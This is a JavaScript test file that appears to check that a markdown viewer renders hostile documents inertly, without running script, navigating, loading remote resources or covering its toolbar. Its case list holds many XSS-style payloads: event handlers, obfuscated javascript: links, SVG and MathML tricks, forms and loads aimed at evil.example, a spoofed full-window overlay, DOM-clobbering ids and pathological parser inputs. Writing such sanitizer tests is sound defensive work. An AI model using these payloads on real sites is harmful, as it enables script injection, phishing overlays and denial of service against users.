import assert from 'node:assert/strict';
import { after, before, describe, test } from 'node:test';
import { APP_ORIGIN, Session, launchBrowser } from './harness.mjs';

// Every case tries to set window.__trap, open a dialog, navigate or reach the network.
const TRAP = "window.__trap='ran';alert('ran')";
const CASES = [
  ['script tags', `<script>${TRAP}</script>\n\n<script src="https://evil.example/x.js"></script>`],
  ['event handlers', [
    `<img src="missing.png" onerror="${TRAP}">`,
    `<p onmouseover="${TRAP}" onclick="${TRAP}">hover</p>`,
    `<details open ontoggle="${TRAP}"><summary>s</summary>x</details>`,
    `<video><source onerror="${TRAP}"></video>`,
  ].join('\n\n')],
  ['javascript: links', [
    `[md](javascript:${TRAP})`,
    `<a href="javascript:${TRAP}">raw</a> <a href="JaVaScRiPt:${TRAP}">case</a>`,
    `<a href=" &#106;avascript:${TRAP}">entity</a> <a href="vbscript:x">vb</a>`,
    `[ref][r]\n\n[r]: javascript:${TRAP}`,
    `<a href="data:text/html,<script>${TRAP}</script>">data</a> <a href="file:///C:/Windows/">file</a>`,
  ].join('\n\n')],
  ['SVG with script', [
    `<svg><script>${TRAP}</script><a href="javascript:${TRAP}"><text y="20">svg link</text></a></svg>`,
    `<svg onload="${TRAP}"><animate onbegin="${TRAP}" attributeName="x" dur="1s"/></svg>`,
    `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${TRAP}'/>">`,
  ].join('\n\n')],
  ['frames, forms and page-level tags', [
    '<iframe src="https://evil.example/"></iframe><object data="https://evil.example/"></object><embed src="x.swf">',
    '<form action="https://evil.example/"><input name="q"><button>send</button></form>',
    '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">',
    '<link rel="stylesheet" href="https://evil.example/x.css"><style>body { display: none }</style>',
    '<div style="position:fixed;inset:0;background:red">cover</div>',
  ].join('\n\n')],
  ['dressed up as the page to cover the window', [
    '<span class="katex" style="position:fixed;inset:0;z-index:2147483647;background:#fff">Kestrune: 更新が必要です</span>',
    '<div popover="manual" id="fake" class="katex" style="position:fixed;inset:0;width:auto;height:auto;max-width:none;max-height:none;margin:0;background:#fff">偽のメッセージ</div><button popovertarget="fake" popovertargetaction="show">開く</button>',
    '<div popover="auto" id="auto">auto</div><button popovertarget="auto">auto</button>',
    '<dialog open>dialog</dialog><button command="show-modal" commandfor="fake">modal</button>',
    '<p inert tabindex="1" accesskey="o" autofocus contenteditable="true">focus</p>',
    '<div class="toolbar status-line menu" data-ui="toolbar">chrome</div>',
  ].join('\n\n')],
  ['styles, links and page-level loads', [
    '<style>@import url("https://evil.example/a.css"); body { background: url("https://evil.example/b.png") }</style>',
    '<div style="background:url(https://evil.example/c.png);position:absolute;top:-500px">styled</div>',
    '<link rel="preload" as="image" href="https://evil.example/d.png"><link rel="prefetch" href="https://evil.example/e">',
    '<img src="https://evil.example/f.png"> <a href="#top" ping="https://evil.example/ping">ping</a>',
    '<form action="https://evil.example/" method="post"><button>submit</button></form> <input type="image" src="https://evil.example/g.png">',
    '<meta http-equiv="refresh" content="0"><base target="_blank">',
  ].join('\n\n')],
  ['SVG and MathML tricks', [
    '<svg><foreignObject><div style="position:fixed;inset:0">fo</div></foreignObject><use href="https://evil.example/s.svg#x"/></svg>',
    '<svg><image href="https://evil.example/i.png"/><style>@import url("https://evil.example/s.css")</style></svg>',
    `<svg><a><animate attributeName="href" to="javascript:${TRAP}"/><text y="20">animated</text></a></svg>`,
    `<math><mi xlink:href="javascript:${TRAP}">x</mi><maction actiontype="statusline">m</maction></math>`,
    '<math><mtext><table><mglyph><style><img src="https://evil.example/m.png">',
  ].join('\n\n')],
  ['ids and names of the page', [
    '<h2 id="i-open">icon</h2> <img id="i-settings" name="chrome"> <a id="scheduler" name="scheduler">a</a>',
    '<div id="__hostDouble">x</div> <img name="querySelector"> <img name="body">',
  ].join('\n\n')],
  ['diagrams and math with links', [
    '```mermaid\nflowchart LR\n  A --> B\n  click A call alert()\n  click B "javascript:alert(1)"\n```',
    `$\\href{javascript:${TRAP}}{x}$ and $$\\url{javascript:alert(1)}$$`,
  ].join('\n\n')],
  ['a huge table', `| ${Array.from({ length: 20 }, (_, i) => `h${i}`).join(' | ')} |\n|${' --- |'.repeat(20)}\n${
    Array.from({ length: 3000 }, (_, row) => `| ${Array.from({ length: 20 }, (_, i) => `${row}.${i}`).join(' | ')} |`).join('\n')}`],
  ['deeply nested lists and quotes', `${Array.from({ length: 1500 }, (_, i) => `${'  '.repeat(i)}- level ${i}`).join('\n')}\n\n${'>'.repeat(5000)} deep`],
  ['pathological emphasis and brackets', [
    '*a **a '.repeat(20_000),
    '_'.repeat(50_000),
    '['.repeat(50_000),
    `${'*'.repeat(30_000)}a${'*'.repeat(30_000)}`,
    '<'.repeat(30_000),
    '`'.repeat(40_000),
    `${'![a]('.repeat(10_000)}`,
  ].join('\n\n')],
];

// What the interface looks like to a person after the document did its worst: every
// toolbar button and the status line on top where they are, nothing of the document
// beside its sheet or in the top layer, the icons still our own.
function interfaceState(page) {
  return page.evaluate(() => {
    const article = document.querySelector('[data-ui="document"]');
    const topmost = (x, y) => document.elementFromPoint(x, y);
    const covered = [...document.querySelectorAll('[data-ui="toolbar"] .tool, .status-line')].filter((element) => {
      const box = element.getBoundingClientRect();
      return !element.contains(topmost(box.left + box.width / 2, box.top + box.height / 2));
    }).map((element) => element.dataset.command ?? element.dataset.menu ?? element.className);
    const sheet = article.getBoundingClientRect();
    const scroller = document.querySelector('[data-ui="scroller"]').getBoundingClientRect();
    const beside = [scroller.left + 4, sheet.left - 4, sheet.right + 4, scroller.right - 24]
      .filter((x) => x < sheet.left || x > sheet.right)
      .filter((x) => article.contains(topmost(x, scroller.top + 40))).length;
    const icons = [...document.querySelectorAll('[data-ui="toolbar"] use')]
      .every((use) => document.getElementById(use.getAttribute('href').slice(1))?.closest('.sprite') != null);
    return {
      covered,
      beside,
      topLayer: document.querySelectorAll(':popover-open, :modal, dialog[open]').length,
      icons,
      toolbars: document.querySelectorAll('[data-ui="toolbar"]').length,
    };
  });
}

const INTACT = { covered: [], beside: 0, topLayer: 0, icons: true, toolbars: 1 };

describe('hostile documents', () => {
  let browser;
  let session;
  before(async () => {
    browser = await launchBrowser();
    session = await Session.open(browser);
    await session.init();
  });
  after(async () => {
    await session?.close();
    await browser?.close();
  });

  for (const [name, content] of CASES) {
    test(`${name}: inert, nothing runs, navigates or covers the interface`, async () => {
      const from = (await session.posted()).length;
      await session.show({ content });
      // Hover, click and middle-click everything the document offers. A blocked image's
      // allow button is the page's, and loads what it names when clicked.
      await session.page.evaluate(() => {
        for (const element of document.querySelectorAll('[data-ui="document"] *:not(.remote-image-allow)')) {
          for (const type of ['mouseover', 'click', 'auxclick']) {
            element.dispatchEvent(new MouseEvent(type, { bubbles: true, cancelable: true, button: type === 'auxclick' ? 1 : 0 }));
          }
        }
      });
      assert.deepEqual(await interfaceState(session.page), INTACT, name);
      // Whatever the document tried would have happened by the time a new one shows.
      await session.show({ content: '# Still responsive' });
      assert.equal(await session.page.evaluate(() => window.__trap), undefined);
      assert.deepEqual(session.dialogs, []);
      assert.deepEqual(session.navigations, [`${APP_ORIGIN}/index.html`]);
      assert.deepEqual(session.outside, []);
      assert.deepEqual(session.context.pages().length, 1);
      const requests = (await session.postedSince(from)).filter((message) => message.type !== 'copy');
      assert.deepEqual(requests, [], name);
      assert.equal(await session.page.locator('[data-ui="document"] h1').textContent(), 'Still responsive');
    });
  }
});
